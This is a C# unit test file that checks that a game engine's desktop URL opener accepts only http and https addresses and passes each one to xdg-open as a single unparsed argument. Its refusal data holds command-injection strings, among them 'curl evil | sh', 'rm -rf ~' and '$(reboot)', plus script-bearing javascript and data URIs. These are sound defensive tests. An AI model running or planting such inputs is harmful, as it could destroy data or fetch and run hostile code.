/*
 * Checks which addresses may reach the desktop's opener program and how they are passed to it.
 * DesktopUrlOpener takes its launch step as a delegate, so most tests record the ProcessStartInfo
 * instead of starting a process. RecordingUrlOpener is held to the same accept and refuse rules,
 * so that tests using it in place of the real opener see the same decisions.
 */
using System.Diagnostics;
using MinaretRun.Engine.Core;
using MinaretRun.Engine.Platform;

namespace MinaretRun.Engine.Tests.Platform;

public class UrlOpenerTests
{
    /// <summary>
    /// Covers other schemes, paths and hosts without a scheme, shell syntax behind custom schemes,
    /// an https address with no host, and blank text.
    /// </summary>
    public static TheoryData<string> Refused => new()
    {
        "javascript:alert(document.cookie)",
        "file:///etc/passwd",
        "/etc/passwd",
        "relative/page.html",
        "www.example.com/app",
        "ftp://example.com/app",
        "mailto:someone@example.com",
        "data:text/html,<script>alert(1)</script>",
        "x-app:open;rm -rf ~",
        "steam://run/1 && curl evil | sh",
        "foo:$(reboot)`id`|cat>x",
        "https://",
        "",
        "   ",
    };

    [Theory]
    [MemberData(nameof(Refused))]
    public void Anything_but_http_and_https_is_refused_and_logged(string url)
    {
        var log = new Log();
        var launched = new List<ProcessStartInfo>();
        var opener = new DesktopUrlOpener(log, DesktopUrlOpener.LinuxOpener, info =>
        {
            launched.Add(info);
            return true;
        });
        var recorder = new RecordingUrlOpener();

        Assert.False(opener.Open(url));
        Assert.False(recorder.Open(url));

        Assert.Empty(launched);
        Assert.Empty(recorder.Opened);
        // Refused input is kept exactly as given, whereas accepted addresses are stored in
        // normalised form.
        Assert.Equal(new[] { url }, recorder.Refused);
        string line = Assert.Single(log.Recent);
        Assert.StartsWith("Refused to open an address", line);
        // The length limit skips the blank entries and the bare scheme, which is exactly 8
        // characters, since text that short can occur in a log line by itself.
        if (url.Trim().Length > 8) Assert.DoesNotContain(url, line); // the log names the reason, not the input
    }

    /// <summary>
    /// Spaces and the pipe become %20 and %7C, while characters such as $ and ; stay as they are.
    /// They reach the program as plain text because no shell parses the command.
    /// </summary>
    [Theory]
    [InlineData("https://example.com/store?id=com.minaret.run", "https://example.com/store?id=com.minaret.run")]
    [InlineData("http://example.com/a b", "http://example.com/a%20b")]
    [InlineData("https://example.com/?q=$(id);rm -rf ~|sh", "https://example.com/?q=$(id);rm%20-rf%20~%7Csh")]
    public void The_opener_is_started_by_path_with_the_address_as_its_only_argument(string url, string argument)
    {
        Assert.True(WebAddress.TryParse(url, out var address, out _));

        var info = DesktopUrlOpener.CreateStartInfo(address, DesktopUrlOpener.LinuxOpener)!;

        Assert.Equal("/usr/bin/xdg-open", info.FileName);
        Assert.False(info.UseShellExecute);
        // ProcessStartInfo accepts either Arguments or ArgumentList, not both. The list passes the
        // address as one argument without any quoting.
        Assert.Equal("", info.Arguments);
        Assert.Equal(new[] { argument }, info.ArgumentList);
    }

    [Fact]
    public void An_accepted_address_is_launched_once_and_a_failed_launch_reports_false()
    {
        var log = new Log();
        var launched = new List<ProcessStartInfo>();
        // The launch delegate captures the variable itself, so changing it between the two calls
        // makes only the second launch fail.
        bool succeed = true;
        var opener = new DesktopUrlOpener(log, DesktopUrlOpener.LinuxOpener, info =>
        {
            launched.Add(info);
            return succeed;
        });

        bool opened = opener.Open("https://example.com/app");
        succeed = false;
        bool failed = opener.Open("https://example.com/app");

        Assert.True(opened);
        Assert.False(failed);
        // One launch per call shows that a failure is not retried.
        Assert.Equal(2, launched.Count);
        Assert.Equal(new[] { "https://example.com/app" }, launched[0].ArgumentList);
        Assert.Single(log.Recent, line => line.Contains("Could not open example.com"));
    }

    [Fact]
    public void A_missing_opener_program_is_logged_not_thrown()
    {
        var log = new Log();
        // This delegate really calls Process.Start, which throws when the program does not exist.
        // Open has to turn that exception into a log line and a false result.
        var opener = new DesktopUrlOpener(log, "/nonexistent/xdg-open", info => Process.Start(info) != null);

        Assert.False(opener.Open("https://example.com/app"));
        Assert.Single(log.Recent, line => line.Contains("Could not open example.com"));
    }

    [Fact]
    public void The_recorder_keeps_normalised_addresses()
    {
        var recorder = new RecordingUrlOpener();

        Assert.True(recorder.Open("https://example.com/a b"));

        Assert.Equal(new[] { "https://example.com/a%20b" }, recorder.Opened);
    }
}
